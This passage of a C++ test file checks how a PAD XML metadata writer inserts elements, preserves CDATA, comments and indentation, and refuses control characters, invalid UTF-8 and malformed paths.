                          "<Northwind><Build>1</Build></Northwind>"),
                  {{"Permissions/EULA", "x"}},
                  CompactWritten("<Program_Info><Program_Name>A</Program_Name></Program_Info>"
                                 "<Permissions><EULA>x</EULA></Permissions>"
                                 "<Northwind><Build>1</Build></Northwind>")},
        Insertion{"SecondLanguageAfterTheFirst",
                  Compact("<Program_Descriptions><English><Keywords>k</Keywords></English>"
                          "</Program_Descriptions><Web_Info/>"),
                  {{"Program_Descriptions/French/Char_Desc_45", "f"}},
                  CompactWritten("<Program_Descriptions><English><Keywords>k</Keywords>"
                                 "</English><French><Char_Desc_45>f</Char_Desc_45></French>"
                                 "</Program_Descriptions><Web_Info></Web_Info>")},
        Insertion{"LanguageBlockInEnglishOrder",
                  Compact("<Program_Descriptions><French><Char_Desc_80>f</Char_Desc_80>"
                          "</French></Program_Descriptions>"),
                  {{"Program_Descriptions/French/Keywords", "k"}},
                  CompactWritten("<Program_Descriptions><French><Keywords>k</Keywords>"
                                 "<Char_Desc_80>f</Char_Desc_80></French>"
                                 "</Program_Descriptions>")},
        Insertion{"EmptyBlockFilled",
                  Compact("<Permissions/>"),
                  {{"Permissions/EULA", "x"}},
                  CompactWritten("<Permissions><EULA>x</EULA></Permissions>")},
        Insertion{"BlockHoldingTextLeftAlone",
                  Compact("<Permissions>none</Permissions>"),
                  {{"Permissions/EULA", "x"}},
                  CompactWritten("<Permissions>none</Permissions>"
                                 "<Permissions><EULA>x</EULA></Permissions>")},
        Insertion{"EqualValueLeftAsWritten",
                  Compact("<Program_Info><Program_Name><![CDATA[A&B]]>&#67;</Program_Name>"
                          "</Program_Info>"),
                  {{"Program_Info/Program_Name", "A&BC"}},
                  CompactWritten("<Program_Info><Program_Name><![CDATA[A&B]]>C</Program_Name>"
                                 "</Program_Info>")},
        Insertion{"ValueReplacedWhereItsTextWas",
                  Compact("<Program_Info><Program_Name>A<!-- c -->B<![CDATA[C]]></Program_Name>"
                          "</Program_Info>"),
                  {{"Program_Info/Program_Name", "Z & Y"}},
                  CompactWritten("<Program_Info><Program_Name>Z &amp; Y<!-- c --></Program_Name>"
                                 "</Program_Info>")},
        Insertion{"IndentedLikeItsSiblings",
                  kIndented,
                  {{"Program_Info/Program_Version", "1.0"}},
                  IndentedWritten("</Program_Name>\n",
                                  "</Program_Name>\n\t\t<Program_Version>1.0</Program_Version>\n")},
        Insertion{"NewBlockOneStepDeeper",
                  kIndented,
                  {{"Permissions/EULA", "x"}},
                  IndentedWritten("\t</Program_Info>\n",
                                  "\t</Program_Info>\n\t<Permissions>\n\t\t<EULA>x</EULA>\n"
                                  "\t</Permissions>\n")},
        Insertion{"MasterBlockAddedFirst",
                  "<XML_DIZ_INFO>\n  <Web_Info/>\n</XML_DIZ_INFO>",
                  {},
                  "<?xml version=\"1.0\" encoding=\"UTF-8\" ?>\n<XML_DIZ_INFO>\n"
                  "  <MASTER_PAD_VERSION_INFO>\n"
                  "    <MASTER_PAD_VERSION>3.11</MASTER_PAD_VERSION>\n"
                  "    <MASTER_PAD_EDITOR>E</MASTER_PAD_EDITOR>\n"
                  "  </MASTER_PAD_VERSION_INFO>\n"
                  "  <Web_Info></Web_Info>\n</XML_DIZ_INFO>\n"}),
    RowName<Insertion>);

// pugixml would write a control character as a reference such as "&#01;", which no XML reader
// takes: the writer refuses it, given or kept, naming the element and where it is.
TEST(WritePad, RefusesAControlCharacterXmlCannotHold) {
    EXPECT_EQ(ErrorOfWrite({{"Program_Info/Program_Name",
                             "a\x01"
                             "b"}},
                           ""),
              "the value of Program_Info/Program_Name holds the control character U+0001 at "
              "character 2, which XML cannot hold");
    const std::string kept =
        "<XML_DIZ_INFO><Northwind><Build>  88&#x1b;41</Build></Northwind></XML_DIZ_INFO>";
    EXPECT_EQ(ErrorOfWrite({}, kept),
              "the value of Northwind/Build holds the control character U+001B at character 3, "
              "which XML cannot hold");
    // What a check is to look at keeps it; a control character XML can hold is written.
    EXPECT_EQ(WrittenValues({}, kept, "E").at("Northwind/Build"),
              "  88\x1b"
              "41");
    EXPECT_EQ(ReadPad(WritePad({{"Program_Info/Program_Name", "a\x7F\xC2\x85"}}, "", "E"))
                  .values.at("Program_Info/Program_Name"),
              "a\x7F\xC2\x85");
}

TEST(WritePad, RefusesWhatItCannotWrite) {
    EXPECT_THROW(WritePad({}, Fixture("not-pad.xml"), "E"), PadError);
    EXPECT_THROW(WritePad({{"Program_Info//Program_Name", "x"}}, "", "E"), PadError);
    EXPECT_THROW(WritePad({{"Program_Info/1st", "x"}}, "", "E"), PadError);
    EXPECT_THROW(WritePad({{"Program_Info/Program_Name", "Caf\xE9"}}, "", "E"), PadError);
    EXPECT_THROW(WritePad({{"Program_Info/Program_Name", "a\0b"s}}, "", "E"), PadError);
    EXPECT_THROW(WritePad({}, "", "\xFF"), PadError);
}

}  // namespace
}  // namespace pregonix::pad
